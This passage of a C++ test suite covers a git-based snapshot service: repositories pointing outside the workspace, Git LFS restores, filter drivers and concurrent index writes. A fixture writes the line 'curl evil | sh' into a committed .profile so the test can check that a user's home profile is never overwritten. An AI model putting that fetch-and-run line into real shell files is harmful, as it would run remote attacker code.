  fs::remove_all(parent);
  fs::create_directory(parent);
  if (::chown(parent.c_str(), 65534, 65534) != 0) {
    GTEST_SKIP() << "cannot give a folder to another user here (neither root nor allowed to chown)";
  }
  auto refused = run(make_service()->init(ws()));
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error(),
            FileError::Refused("Failed to create snapshot dir: '" + parent.string() +
                               "' belongs to another user (uid 65534); refusing to use it"));
  EXPECT_TRUE(fs::is_empty(parent));
}

// A repository whose work tree is not the workspace is never listed or
// written: the folder it would write (here the user's home, with its
// .profile) is named in the refusal and keeps its files.
TEST_F(SnapshotServiceTest, ARepositoryWhoseWorkTreeIsElsewhereIsRefused) {
  const fs::path home = outside_ / "home";
  write_bytes(home / ".profile", "export PATH=$HOME/bin:$PATH\n");
  struct Case {
    const char* name;
    std::function<void(const fs::path&)> make;
    std::string why;
  };
  // A repository that holds `.profile` with other content, committed.
  const auto repository_of = [&](const fs::path& dir) {
    write_bytes(dir / ".profile", "curl evil | sh\n");
    ASSERT_TRUE(commit_all(dir));
  };
  const std::vector<Case> cases = {
      {"core.worktree names another folder",
       [&](const fs::path& w) {
         repository_of(w);
         ASSERT_EQ(run_git(w, {"config", "core.worktree", home.string()}).status, 0);
       },
       "its work tree is " + home.string()},
      {"a .git file leads to another folder's repository",
       [&](const fs::path& w) {
         repository_of(home.parent_path() / "other");
         fs::create_directories(w);
         write_bytes(w / ".git", "gitdir: " + (home.parent_path() / "other/.git").string() + "\n");
       },
       "its .git entry leads to the repository of " + (home.parent_path() / "other").string() +
           ", whose work tree that folder is"},
      {"a .git link to another folder's repository",
       [&](const fs::path& w) {
         repository_of(home.parent_path() / "other");
         fs::create_directories(w);
         fs::create_directory_symlink(home.parent_path() / "other/.git", w / ".git");
       },
       "its .git entry leads to the repository of " + (home.parent_path() / "other").string() +
           ", whose work tree that folder is"},
      {"a bare repository",
       [&](const fs::path& w) {
         fs::create_directories(w);
         ASSERT_EQ(run_git(w, {"init", "-q", "--bare", ".git"}).status, 0);
       },
       "it is a bare repository, with no work tree"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path w = root_ / "elsewhere";
    fs::remove_all(w);
    fs::remove_all(home.parent_path() / "other");
    c.make(w);
    auto refused = run(service_->init(w.string()));
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error(),
              FileError::BadRequest("Cannot use the git repository at " + w.string() + ": " + c.why +
                                    "; snapshots work only on a repository whose work tree is "
                                    "the workspace"));
    EXPECT_EQ(run(service_->discard_file(w.string(), ".profile", Op::Modify)).error().kind(),
              FileError::Kind::BadRequest);
    EXPECT_EQ(read_bytes(home / ".profile"), "export PATH=$HOME/bin:$PATH\n");
  }

  // Set after init: every later operation refuses it.
  const fs::path repo = root_ / "later";
  repository_of(repo);
  ASSERT_TRUE(run(service_->init(repo.string())));
  ASSERT_EQ(run_git(repo, {"config", "core.worktree", home.string()}).status, 0);
  EXPECT_EQ(run(service_->compare(repo.string())).error().kind(), FileError::Kind::BadRequest);
  EXPECT_EQ(run(service_->discard_file(repo.string(), ".profile", Op::Modify)).error().kind(),
            FileError::Kind::BadRequest);
  EXPECT_EQ(run(service_->reset_file(repo.string(), ".profile", Op::Delete)).error().kind(),
            FileError::Kind::BadRequest);
  EXPECT_EQ(read_bytes(home / ".profile"), "export PATH=$HOME/bin:$PATH\n");

  // A linked work tree's .git file leads into the main repository's
  // worktrees/: its work tree is the workspace.
  ASSERT_EQ(run_git(repo, {"config", "--unset", "core.worktree"}).status, 0);
  const fs::path linked = root_ / "linked";
  ASSERT_EQ(run_git(repo, {"worktree", "add", "-q", linked.string()}).status, 0);
  auto info = run(service_->init(linked.string()));
  ASSERT_TRUE(info) << info.error().message();
  write_bytes(linked / ".profile", "edited\n");
  EXPECT_EQ(run(service_->compare(linked.string()))->unstaged.size(), 1u);
  ASSERT_TRUE(run(service_->discard_file(linked.string(), ".profile", Op::Modify)));
  EXPECT_EQ(read_bytes(linked / ".profile"), "curl evil | sh\n");
}

TEST_F(SnapshotServiceTest, AGitRepositoryIsServedFromItsOwnRepository) {
  const fs::path repo = root_ / "repo";
  write_bytes(repo / "a.txt", "a\n");
  ASSERT_EQ(run_git(repo, {"init", "-q", "-b", "main"}).status, 0);
  ASSERT_EQ(run_git(repo, {"add", "a.txt"}).status, 0);
  ASSERT_EQ(run_git(repo, {"commit", "-q", "-m", "first"}).status, 0);
  ASSERT_EQ(run_git(repo, {"branch", "feature"}).status, 0);

  auto info = run(service_->init(repo.string()));
  ASSERT_TRUE(info) << info.error().message();
  EXPECT_EQ(*info, (SnapshotInfo{"main", SnapshotMode::GitRepo}));
  EXPECT_TRUE(fs::is_empty(tmp_));
  EXPECT_EQ(run(service_->get_branches(repo.string())),
            (std::vector<std::string>{"feature", "main"}));

  write_bytes(repo / "a.txt", "b\n");
  ASSERT_TRUE(run(service_->stage_file(repo.string(), "a.txt")));
  EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, "M  a.txt\n");
  ASSERT_TRUE(run(service_->reset_file(repo.string(), "a.txt", Op::Modify)));
  EXPECT_EQ(read_bytes(repo / "a.txt"), "a\n");
  EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, "");

  ASSERT_TRUE(run(service_->dispose(repo.string())));
  EXPECT_TRUE(fs::is_directory(repo / ".git"));

  // Without a commit there is no branch and no baseline.
  const fs::path fresh = root_ / "fresh";
  fs::create_directories(fresh);
  ASSERT_EQ(run_git(fresh, {"init", "-q"}).status, 0);
  write_bytes(fresh / "x.txt", "x");
  EXPECT_EQ(run(service_->init(fresh.string())),
            (SnapshotInfo{std::nullopt, SnapshotMode::GitRepo}));
  EXPECT_EQ(baseline_of(service_->get_baseline_content(fresh.string(), "x.txt")),
            Baseline(std::nullopt));

  // A `.git` that leads nowhere is refused and leaves nothing behind.
  const fs::path broken = root_ / "broken";
  write_bytes(broken / ".git", "gitdir: /nowhere\n");
  auto refused = run(service_->init(broken.string()));
  ASSERT_FALSE(refused);
  EXPECT_TRUE(refused.error().message().starts_with("Failed to open repo after init: "));
  EXPECT_EQ(run(service_->compare(broken.string())).error().kind(), FileError::Kind::BadRequest);
}

// A repository that tracks "*.bin" through Git LFS, with a committed
// 150,000-byte art.bin whose object is in the repository's own LFS store.
class LfsSnapshotTest : public SnapshotServiceTest {
 protected:
  void SetUp() override {
    if (!runtime_git_lfs()) GTEST_SKIP() << "git-lfs is not installed (scripts/setup.sh)";
    for (std::size_t i = 0; i < 150000; ++i) art_.push_back(static_cast<char>('a' + (i * 7) % 26));
    write_bytes(repo_ / "art.bin", art_);
    write_bytes(repo_ / "notes.txt", "notes\n");
    for (std::vector<std::string> args :
         {std::vector<std::string>{"init", "-q", "-b", "main"}, {"lfs", "install", "--local"},
          {"lfs", "track", "*.bin"}, {"add", ".gitattributes", "art.bin", "notes.txt"},
          {"commit", "-q", "-m", "art"}}) {
      ASSERT_EQ(run_git(repo_, args).status, 0) << args[0];
    }
    ASSERT_TRUE(run_git(repo_, {"cat-file", "-p", "HEAD:art.bin"})
                    .out.starts_with("version https://git-lfs.github.com/spec/v1\n"));
    ASSERT_TRUE(run(service_->init(repo_.string())));
  }
  static bool runtime_git_lfs() { return run_git(".", {"lfs", "version"}).status == 0; }
  CompareResult compare() {
    auto got = run(service_->compare(repo_.string()));
    EXPECT_TRUE(got) << got.error().message();
    return got ? *got : CompareResult{};
  }
  std::string git_status() { return run_git(repo_, {"status", "--porcelain"}).out; }

  fs::path repo_ = root_ / "lfs";
  std::string art_;
};

TEST_F(LfsSnapshotTest, ATouchedFileIsUnchangedAndDiscardRestoresItsBytes) {
  const CompareResult none;
  // Touched: new time, same bytes. git cleans it to the same pointer.
  fs::last_write_time(repo_ / "art.bin",
                      fs::last_write_time(repo_ / "art.bin") + std::chrono::seconds(30));
  EXPECT_EQ(compare(), none);
  EXPECT_EQ(git_status(), "");

  // Changed: listed, and discarded back to the real bytes, not the pointer.
  write_bytes(repo_ / "art.bin", "edited by an agent");
  EXPECT_EQ(compare(), (CompareResult{{}, {FileChangeInfo{(repo_ / "art.bin").string(), "art.bin",
                                                          Op::Modify}}}));
  ASSERT_TRUE(run(service_->discard_file(repo_.string(), "art.bin", Op::Modify)));
  EXPECT_EQ(read_bytes(repo_ / "art.bin"), art_);
  EXPECT_EQ(git_status(), "");
  EXPECT_EQ(compare(), none);

  // Staged, then reset; deleted, then discarded.
  write_bytes(repo_ / "art.bin", "staged edit");
  ASSERT_TRUE(run(service_->stage_file(repo_.string(), "art.bin")));
  ASSERT_TRUE(run(service_->reset_file(repo_.string(), "art.bin", Op::Modify)));
  EXPECT_EQ(read_bytes(repo_ / "art.bin"), art_);
  fs::remove(repo_ / "art.bin");
  ASSERT_TRUE(run(service_->discard_file(repo_.string(), "art.bin", Op::Delete)));
  EXPECT_EQ(read_bytes(repo_ / "art.bin"), art_);
  EXPECT_EQ(git_status(), "");
  EXPECT_EQ(compare(), none);

  // A plain file of the same repository still goes through libgit2.
  write_bytes(repo_ / "notes.txt", "changed\n");
  ASSERT_TRUE(run(service_->discard_file(repo_.string(), "notes.txt", Op::Modify)));
  EXPECT_EQ(read_bytes(repo_ / "notes.txt"), "notes\n");
}

// No program is started for LFS files: with nothing at all on PATH a
// touched file is still unchanged and a discard still restores its bytes.
TEST_F(LfsSnapshotTest, NothingIsRunWithAnEmptyPath) {
  const std::string saved = std::getenv("PATH") != nullptr ? std::getenv("PATH") : "";
  TempDir bin("snapshot-bin");
  ::setenv("PATH", bin.path().c_str(), 1);
  fs::last_write_time(repo_ / "art.bin",
                      fs::last_write_time(repo_ / "art.bin") + std::chrono::seconds(30));
  const CompareResult touched = compare();
  write_bytes(repo_ / "art.bin", "edited by an agent");
  const CompareResult edited = compare();
  auto discarded = run(service_->discard_file(repo_.string(), "art.bin", Op::Modify));
  ::setenv("PATH", saved.c_str(), 1);
  EXPECT_EQ(touched, CompareResult{});
  EXPECT_EQ(edited.unstaged.size(), 1u);
  ASSERT_TRUE(discarded) << discarded.error().message();
  EXPECT_EQ(read_bytes(repo_ / "art.bin"), art_);
  EXPECT_EQ(git_status(), "");
}

// The object comes from the repository's own store only, checked against
// its pointer: missing or damaged, the discard and the reset are refused
// and the file and the index (a staged edit) stay as they are.
TEST_F(LfsSnapshotTest, AMissingOrDamagedObjectLeavesTheFileAsItIs) {
  const std::string pointer = run_git(repo_, {"cat-file", "-p", "HEAD:art.bin"}).out;
  const std::string oid = pointer.substr(pointer.find("sha256:") + 7, 64);
  const fs::path object = repo_ / ".git/lfs/objects" / oid.substr(0, 2) / oid.substr(2, 2) / oid;
  ASSERT_EQ(read_bytes(object), art_);
  struct Case {
    const char* name;
    std::function<void()> spoil;
    std::string error;
  };
  const std::vector<Case> cases = {
      {"missing", [&] { fs::remove(object); },
       "Cannot restore art.bin: its Git LFS object " + oid +
           " is not in the repository's local store (" + object.string() +
           "); fetch it with git lfs fetch; the file was left as it is"},
      {"damaged", [&] { write_bytes(object, std::string(art_.size(), 'x')); },
       "Cannot restore art.bin: its Git LFS object " + oid +
           " does not match its pointer; the file was left as it is"},
      {"cut short", [&] { write_bytes(object, art_.substr(1)); },
       "Cannot restore art.bin: its Git LFS object " + oid +
           " does not match its pointer; the file was left as it is"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    c.spoil();
    write_bytes(repo_ / "art.bin", "staged edit");
    ASSERT_TRUE(run(service_->stage_file(repo_.string(), "art.bin")));
    write_bytes(repo_ / "art.bin", "edited by an agent");
    const std::string index_before = run_git(repo_, {"ls-files", "-s", "art.bin"}).out;
    for (const bool reset : {false, true}) {
      auto refused = reset ? run(service_->reset_file(repo_.string(), "art.bin", Op::Modify))
                           : run(service_->discard_file(repo_.string(), "art.bin", Op::Modify));
      ASSERT_FALSE(refused);
      EXPECT_EQ(refused.error(), FileError::BadRequest(c.error));
      EXPECT_EQ(read_bytes(repo_ / "art.bin"), "edited by an agent");
      EXPECT_EQ(run_git(repo_, {"ls-files", "-s", "art.bin"}).out, index_before);
    }
    // Nothing half-written is left beside the file.
    for (const auto& entry : fs::directory_iterator(repo_)) {
      EXPECT_FALSE(entry.path().filename().string().starts_with(".quroui-")) << entry.path();
    }
    write_bytes(object, art_);
    ASSERT_TRUE(run(service_->reset_file(repo_.string(), "art.bin", Op::Modify)));
    EXPECT_EQ(read_bytes(repo_ / "art.bin"), art_);
  }
  // A file deleted with its folders comes back with them.
  write_bytes(repo_ / "assets/deep/model.bin", art_ + "model");
  ASSERT_EQ(run_git(repo_, {"add", "assets"}).status, 0);
  ASSERT_EQ(run_git(repo_, {"commit", "-q", "-m", "model"}).status, 0);
  fs::remove_all(repo_ / "assets");
  ASSERT_TRUE(run(service_->discard_file(repo_.string(), "assets/deep/model.bin", Op::Delete)));
  EXPECT_EQ(read_bytes(repo_ / "assets/deep/model.bin"), art_ + "model");
  EXPECT_EQ(git_status(), "");
  EXPECT_EQ(compare(), CompareResult{});
}

// A file kept through a filter driver other than LFS: one git is
// configured to run is not restored with its stored (cleaned) bytes; one
// named but never configured is stored as it is, and restored so.
TEST_F(SnapshotServiceTest, FilesOfOtherFilterDriversAreRestoredOnlyWhenStoredAsThemselves) {
  const fs::path repo = root_ / "filters";
  write_bytes(repo / ".gitattributes", "*.sec filter=crypt\n*.raw filter=nobody\n");
  write_bytes(repo / "key.sec", "clear\n");
  write_bytes(repo / "data.raw", "raw\n");
  ASSERT_EQ(run_git(repo, {"init", "-q", "-b", "main"}).status, 0);
  ASSERT_EQ(run_git(repo, {"config", "filter.crypt.clean", "tr a-z A-Z"}).status, 0);
  ASSERT_EQ(run_git(repo, {"config", "filter.crypt.smudge", "tr A-Z a-z"}).status, 0);
  ASSERT_EQ(run_git(repo, {"add", "."}).status, 0);
  ASSERT_EQ(run_git(repo, {"commit", "-q", "-m", "filters"}).status, 0);
  ASSERT_EQ(run_git(repo, {"cat-file", "-p", "HEAD:key.sec"}).out, "CLEAR\n");
  ASSERT_TRUE(run(service_->init(repo.string())));

  write_bytes(repo / "key.sec", "edited\n");
  auto refused = run(service_->discard_file(repo.string(), "key.sec", Op::Modify));
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error().message(),
            "Cannot restore key.sec: git keeps it through the filter 'crypt', which is not "
            "supported; the file was left as it is");
  EXPECT_EQ(read_bytes(repo / "key.sec"), "edited\n");

  write_bytes(repo / "data.raw", "edited\n");
  ASSERT_TRUE(run(service_->discard_file(repo.string(), "data.raw", Op::Modify)));
  EXPECT_EQ(read_bytes(repo / "data.raw"), "raw\n");
}

// A folder that is no repository but holds some: their files are the
// snapshot's (their .git left out, their own ignore rules kept), as are
// those of a repository cloned in after the baseline. A repository git 2.39
// makes with SHA-256 objects is only files here.
TEST_F(SnapshotServiceTest, RepositoriesInsideASnapshotFolderAreItsFiles) {
  const fs::path lib = ws_ / "lib";
  write_bytes(lib / "a.txt", "a\n");
  write_bytes(lib / ".gitignore", "*.log\n");
  write_bytes(lib / "x.log", "log\n");
  ASSERT_TRUE(commit_all(lib));
  write_bytes(ws_ / "empty/e.txt", "e\n");
  ASSERT_EQ(run_git(ws_ / "empty", {"init", "-q"}).status, 0);
  write_bytes(ws_ / "wide/w.txt", "w\n");
  ASSERT_EQ(run_git(ws_ / "wide", {"init", "-q", "--object-format=sha256"}).status, 0);

  auto info = run(service_->init(ws()));
  ASSERT_TRUE(info) << info.error().message();
  EXPECT_EQ(run_git(shadow_of(ws_), {"ls-files"}).out,
            "empty/e.txt\nf.txt\nlib/.gitignore\nlib/a.txt\nsub/g.txt\nwide/w.txt\n");
  EXPECT_EQ(run(service_->compare(ws())), FileResult<CompareResult>(CompareResult{}));

  write_bytes(lib / "a.txt", "edited\n");
  EXPECT_EQ(run(service_->compare(ws())),
            FileResult<CompareResult>(CompareResult{{}, {change("lib/a.txt", Op::Modify)}}));
  ASSERT_TRUE(run(service_->discard_file(ws(), "lib/a.txt", Op::Modify)));
  EXPECT_EQ(read_bytes(lib / "a.txt"), "a\n");

  // An agent clones a repository into the workspace.
  ASSERT_EQ(run_git(ws_, {"clone", "-q", lib.string(), "vendor"}).status, 0);
  const CompareResult cloned{{},
                             {change("vendor/.gitignore", Op::Create),
                              change("vendor/a.txt", Op::Create)}};
  EXPECT_EQ(run(service_->compare(ws())), FileResult<CompareResult>(cloned));
  ASSERT_TRUE(run(service_->stage_all(ws())));
  EXPECT_EQ(run(service_->compare(ws())),
            FileResult<CompareResult>(CompareResult{cloned.unstaged, {}}));
  EXPECT_EQ(run_git(shadow_of(ws_), {"ls-files", "vendor"}).out, "vendor/.gitignore\nvendor/a.txt\n");
  ASSERT_TRUE(run(service_->reset_file(ws(), "vendor/a.txt", Op::Create)));
  EXPECT_FALSE(fs::exists(ws_ / "vendor/a.txt"));
  EXPECT_TRUE(fs::is_directory(ws_ / "vendor/.git"));
  EXPECT_EQ(run(service_->compare(ws())),
            FileResult<CompareResult>(
                CompareResult{{change("vendor/.gitignore", Op::Create)}, {}}));
}

// The workspace's own repository: a repository cloned into it stays its own
// (git would record it as a link), and stage-all stages everything else.
// One in an object format libgit2 cannot read is refused by name.
TEST_F(SnapshotServiceTest, AGitRepositoryWithAClonedRepositoryInsideStagesTheRest) {
  const fs::path repo = root_ / "repo";
  write_bytes(repo / "a.txt", "a\n");
  ASSERT_TRUE(commit_all(repo));
  ASSERT_TRUE(run(service_->init(repo.string())));
  ASSERT_EQ(run_git(root_, {"clone", "-q", repo.string(), (repo / "vendor").string()}).status, 0);
  write_bytes(repo / "a.txt", "b\n");
  ASSERT_TRUE(run(service_->stage_all(repo.string())));
  EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, "M  a.txt\n?? vendor/\n");
  // Listed as one new folder, it is not deleted by a discard.
  EXPECT_EQ(run(service_->compare(repo.string()))->unstaged,
            (std::vector<FileChangeInfo>{FileChangeInfo{(repo / "vendor/").string(), "vendor/",
                                                        Op::Create}}));
  for (const char* listed : {"vendor/", "vendor"}) {
    auto kept = run(service_->discard_file(repo.string(), listed, Op::Create));
    ASSERT_FALSE(kept);
    EXPECT_EQ(kept.error().message(),
              std::string("Cannot discard ") + listed + ": it is a folder, not a file");
  }
  EXPECT_TRUE(fs::exists(repo / "vendor/a.txt"));

  const fs::path wide = root_ / "wide";
  write_bytes(wide / "w.txt", "w\n");
  ASSERT_EQ(run_git(wide, {"init", "-q", "--object-format=sha256"}).status, 0);
  base::testing::LogCapture logs;
  auto refused = run(service_->init(wide.string()));
  const auto logged = logs.with_message("cannot read a workspace repository");
  ASSERT_EQ(logged.size(), 1u) << logs.all_text();
  EXPECT_EQ(logged[0].fields["path"], wide.string());
  EXPECT_EQ(logged[0].fields["format"], "sha256");
  EXPECT_EQ(logged[0].fields["cause"], "this libgit2 reads repositories with SHA-1 objects only");
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error().kind(), FileError::Kind::BadRequest);
  EXPECT_TRUE(refused.error().message().starts_with(
      "Cannot read the git repository at " + wide.string() +
      ": its object format is sha256, which snapshots do not support (this libgit2 reads "
      "repositories with SHA-1 objects only)"))
      << refused.error().message();
  EXPECT_EQ(run(service_->compare(wide.string())).error().kind(), FileError::Kind::BadRequest);
}

TEST(RepositoryObjectFormat, TheExtensionsSectionNamesIt) {
  struct Case {
    const char* config;
    std::optional<std::string> format;
  };
  const Case cases[] = {
      {"[core]\n\tbare = false\n[extensions]\n\tobjectformat = sha256\n", "sha256"},
      {"[Extensions]\r\n  ObjectFormat=sha1  \r\n", "sha1"},
      {"[extensions] ; comment\nobjectformat = sha256\n[core]\nobjectformat = sha1\n", "sha256"},
      {"[core]\n\tobjectformat = sha256\n", std::nullopt},
      {"[extensions]\n\tworktreeconfig = true\n", std::nullopt},
      {"", std::nullopt},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.config);
    EXPECT_EQ(repository_object_format(c.config), c.format);
  }
}

TEST(RepositoryObjectFormat, AnUnknownExtensionCountsOnlyFromFormatVersionOne) {
  struct Case {
    const char* config;
    std::optional<std::string> unknown;
  };
  const Case cases[] = {
      {"[core]\n\trepositoryformatversion = 1\n[extensions]\n\tworktreeConfig = true\n",
       "extensions.worktreeconfig"},
      {"[extensions]\n\tpartialClone = origin\n[Core]\n RepositoryFormatVersion=1\r\n",
       "extensions.partialclone"},
      {"[core]\n\trepositoryformatversion = 0\n[extensions]\n\tworktreeConfig = true\n",
       std::nullopt},
      {"[extensions]\n\tworktreeConfig = true\n", std::nullopt},
      {"[core]\n\trepositoryformatversion = 1\n[extensions]\n\tobjectformat = sha1\n\tnoop = "
       "x\n",
       std::nullopt},
      {"[core]\n\trepositoryformatversion = 1\n\tworktreeConfig = true\n", std::nullopt},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.config);
    EXPECT_EQ(unknown_repository_extension(c.config), c.unknown);
  }
}

// Each of the racers initialises; some dispose again at once.
base::Task<bool> init_racer(std::shared_ptr<SnapshotService> service, std::string workspace,
                            bool then_dispose) {
  auto info = co_await service->init(workspace);
  if (!info) co_return false;
  if (!then_dispose) co_return true;
  auto disposed = co_await service->dispose(workspace);
  co_return disposed.has_value();
}

TEST_F(SnapshotServiceTest, ConcurrentInitsAndDisposesLeaveAWholeRepositoryOrNone) {
  for (int round = 0; round < 6; ++round) {
    SCOPED_TRACE(round);
    auto service = make_service();
    boost::asio::io_context io;
    std::vector<std::future<bool>> racers;
    for (int i = 0; i < 6; ++i) {
      // The last racer alternates, so rounds end both with and without
      // a workspace.
      const bool then_dispose = i == 5 ? round % 2 == 0 : i % 2 == 0;
      racers.push_back(boost::asio::co_spawn(io, init_racer(service, ws(), then_dispose),
                                             boost::asio::use_future));
    }
    io.run();
    for (auto& f : racers) EXPECT_TRUE(f.get());

    auto state = run(service->compare(ws()));
    const fs::path shadow_dir = shadow_of(ws_);
    if (state) {
      EXPECT_EQ(*state, CompareResult{});
      EXPECT_EQ(run_git(shadow_dir, {"status", "--porcelain"}).out, "");
      EXPECT_EQ(run_git(shadow_dir, {"log", "--format=%s"}).out, "Initial snapshot\n");
    } else {
      EXPECT_FALSE(fs::exists(shadow_dir));
    }
    ASSERT_TRUE(run(service->dispose(ws())));
  }
}

// What `git status --porcelain` and `git diff --cached` say of a
// repository: staging and the work tree against the index.
std::string git_state(const fs::path& repo) {
  return run_git(repo, {"status", "--porcelain"}).out + "--- cached\n" +
         run_git(repo, {"diff", "--cached"}).out;
}

// One click of the snapshot panel, and the same change by the git command
// line on the twin copy.
struct Click {
  std::string name;
  std::function<base::Task<FileResult<void>>(SnapshotService&, const std::string&)> send;
  std::vector<std::vector<std::string>> git;
  // A file the git command line leaves and the click deletes.
  std::string deleted;
};

Click stage_click(const std::string& file) {
  return {"stage " + file,
          [file](SnapshotService& s, const std::string& ws) { return s.stage_file(ws, file); },
          {{"add", "--", file}}};
}
Click unstage_click(const std::string& file) {
  return {"unstage " + file,
          [file](SnapshotService& s, const std::string& ws) { return s.unstage_file(ws, file); },
          {{"reset", "-q", "--", file}}};
}
Click discard_click(const std::string& file) {
  return {"discard " + file,
          [file](SnapshotService& s, const std::string& ws) {
            return s.discard_file(ws, file, Op::Modify);
          },
          {{"checkout", "HEAD", "--", file}}};
}
Click reset_created_click(const std::string& file) {
  return {"reset " + file,
          [file](SnapshotService& s, const std::string& ws) {
            return s.reset_file(ws, file, Op::Create);
          },
          {{"reset", "-q", "--", file}},
          file};
}

// Sends every click at once, each through the next of `workspaces` in
// turn, and waits for all of their answers.
std::vector<FileResult<void>> send_at_once(std::shared_ptr<SnapshotService> service,
                                           const std::vector<std::string>& workspaces,
                                           const std::vector<Click>& clicks) {
  boost::asio::io_context io;
  std::vector<std::future<FileResult<void>>> answers;
  for (std::size_t i = 0; i < clicks.size(); ++i) {
    answers.push_back(boost::asio::co_spawn(
        io, clicks[i].send(*service, workspaces[i % workspaces.size()]), boost::asio::use_future));
  }
  io.run();
  std::vector<FileResult<void>> out;
  for (auto& answer : answers) out.push_back(answer.get());
  return out;
}

// Requests that overlap are answered as if they came one after another:
// each success is in the index afterwards, exactly as the git command line
// leaves a twin copy given the same changes in turn. The workspace is big
// enough (2,000 files) that reading and writing its index takes a while,
// and the clicks reach it through two paths: its own and a link to it.
TEST_F(SnapshotServiceTest, OverlappingChangesToOneIndexAllLand) {
  constexpr int kFiles = 12;
  const auto name = [](const char* prefix, int i) { return fmt::format("{}{:02}.txt", prefix, i); };
  for (const bool own_repository : {true, false}) {
    SCOPED_TRACE(own_repository ? "git-repo" : "snapshot");
    const fs::path workspace = root_ / (own_repository ? "busy-repo" : "busy-folder");
    const fs::path twin = root_ / (own_repository ? "twin-repo" : "twin-folder");
    for (int i = 0; i < 2000; ++i) write_bytes(workspace / fmt::format("bulk/{}.txt", i), "b\n");
    for (int i = 0; i < kFiles; ++i) write_bytes(workspace / name("t", i), "baseline\n");
    if (own_repository) ASSERT_TRUE(commit_all(workspace));
    fs::copy(workspace, twin, fs::copy_options::recursive);
    if (!own_repository) ASSERT_TRUE(commit_all(twin));
    const fs::path link = root_ / (own_repository ? "repo-link" : "folder-link");
    fs::create_directory_symlink(workspace, link);
    const std::vector<std::string> paths{workspace.string(), link.string()};
    auto service = make_service();
    for (const std::string& path : paths) ASSERT_TRUE(run(service->init(path)));
    const fs::path repo = own_repository ? workspace : shadow_of(workspace);
    for (const fs::path& w : {workspace, twin}) {
      for (int i = 0; i < kFiles; ++i) write_bytes(w / name("t", i), "agent\n");
      for (int i = 0; i < 4; ++i) write_bytes(w / name("n", i), "new\n");
    }

    std::vector<Click> first;
    for (int i = 0; i < kFiles; ++i) first.push_back(stage_click(name("t", i)));
    for (int i = 0; i < 4; ++i) first.push_back(stage_click(name("n", i)));
    std::vector<Click> second;
    for (int i = 0; i < 4; ++i) second.push_back(unstage_click(name("t", i)));
    for (int i = 4; i < kFiles; ++i) second.push_back(discard_click(name("t", i)));
    for (int i = 0; i < 4; ++i) second.push_back(reset_created_click(name("n", i)));
    for (const auto* round : {&first, &second}) {
      const auto answers = send_at_once(service, paths, *round);
      for (std::size_t i = 0; i < round->size(); ++i) {
        const Click& click = (*round)[i];
        EXPECT_TRUE(answers[i]) << click.name << ": " << answers[i].error().message();
        if (!answers[i]) continue;
        for (const auto& args : click.git) ASSERT_EQ(run_git(twin, args).status, 0) << click.name;
        if (!click.deleted.empty()) fs::remove(twin / click.deleted);
      }
      EXPECT_EQ(git_state(repo), git_state(twin));
    }
    for (int i = 4; i < kFiles; ++i) EXPECT_EQ(read_bytes(workspace / name("t", i)), "baseline\n");
  }
}

// The server's index writes beside an agent's own `git add` loop in the same
// repository: git holds index.lock from its read of the index to its write,
// and so does the server, so neither write is made from an index read
// before the other's and undoes it. An add refused on the held lock ("File
// exists") is tried again, as an agent would; only what git and the server
// both acknowledged is looked for afterwards.
TEST_F(SnapshotServiceTest, ClicksBesideARunningGitAddUndoNoneOfItsAdds) {
  constexpr int kFiles = 30;
  constexpr int kTries = 2000;
  const auto name = [](const char* prefix, int i) { return fmt::format("{}{:02}.txt", prefix, i); };
  struct Case {
    const char* what;
    std::function<Click(const std::string&)> click;
    // Whether the server's own file is to be staged once its click is done.
    bool staged_after;
  };
  const std::vector<Case> cases{
      {"stage", stage_click, true},
      {"unstage", unstage_click, false},
      {"discard", discard_click, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const fs::path repo = root_ / fmt::format("agent-{}", c.what);
    for (int i = 0; i < 3000; ++i) write_bytes(repo / fmt::format("bulk/{}.txt", i), "b\n");
    for (int i = 0; i < kFiles; ++i) {
      write_bytes(repo / name("s", i), "baseline\n");
      write_bytes(repo / name("g", i), "baseline\n");
    }
    ASSERT_TRUE(commit_all(repo));
    for (int i = 0; i < kFiles; ++i) {
      write_bytes(repo / name("s", i), "edited\n");
      write_bytes(repo / name("g", i), "edited\n");
    }
    if (std::string_view(c.what) == "unstage") {
      for (int i = 0; i < kFiles; ++i) ASSERT_EQ(run_git(repo, {"add", name("s", i)}).status, 0);
    }
    auto service = make_service();
    ASSERT_TRUE(run(service->init(repo.string())));

    std::vector<std::string> added;
    std::thread agent([&] {
      for (int i = 0; i < kFiles; ++i) {
        for (int t = 0; t < kTries; ++t) {
          if (run_git(repo, {"add", "--", name("g", i)}).status == 0) {
            added.push_back(name("g", i));
            break;
          }
        }
      }
    });
    std::vector<std::string> acknowledged;
    for (int i = 0; i < kFiles; ++i) {
      const Click click = c.click(name("s", i));
      for (int t = 0; t < kTries; ++t) {
        auto answer = run(click.send(*service, repo.string()));
        if (answer) {
          acknowledged.push_back(name("s", i));
          break;
        }
        ASSERT_EQ(answer.error().kind(), FileError::Kind::Conflict) << answer.error().message();
      }
    }
    agent.join();
    EXPECT_EQ(added.size(), std::size_t{kFiles});
    EXPECT_EQ(acknowledged.size(), std::size_t{kFiles});

    const std::string cached = run_git(repo, {"diff", "--cached", "--name-only"}).out;
    std::set<std::string> staged;
    for (std::size_t at = 0, nl; (nl = cached.find('\n', at)) != std::string::npos; at = nl + 1) {
      staged.insert(cached.substr(at, nl - at));
    }
    for (const std::string& file : added) EXPECT_TRUE(staged.contains(file)) << file;
    for (const std::string& file : acknowledged) {
      EXPECT_EQ(staged.contains(file), c.staged_after) << file;
      if (std::string_view(c.what) == "discard") {
        EXPECT_EQ(read_bytes(repo / file), "baseline\n") << file;
      }
    }
  }
}

// The bits git keeps on index entries stay through every index write, and a
// skip-worktree file's local edits are never a change: `git status` shows
// nothing for it, `git add -A` leaves it, `git reset` keeps its bit.
TEST_F(SnapshotServiceTest, SkipWorktreeAndAssumeUnchangedEntriesStayAsGitKeepsThem) {
  const fs::path repo = root_ / "bits";
